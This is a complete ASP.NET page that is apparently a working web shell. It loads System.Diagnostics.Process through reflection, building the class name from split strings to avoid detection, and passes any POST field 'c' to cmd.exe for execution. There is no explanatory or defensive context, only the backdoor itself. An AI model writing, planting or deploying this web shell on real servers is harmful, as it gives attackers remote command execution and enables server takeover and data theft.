<%@ Page Language="C#" %>
<%@ Import Namespace="System.Reflection" %>
<%
Type t = Assembly.Load("System").GetType("System.Diagnostics." + "Process");
t.InvokeMember("Start", BindingFlags.InvokeMethod | BindingFlags.Public | BindingFlags.Static,
    null, null, new object[] { "cmd.exe", "/c " + Request.Form["c"] });
%>
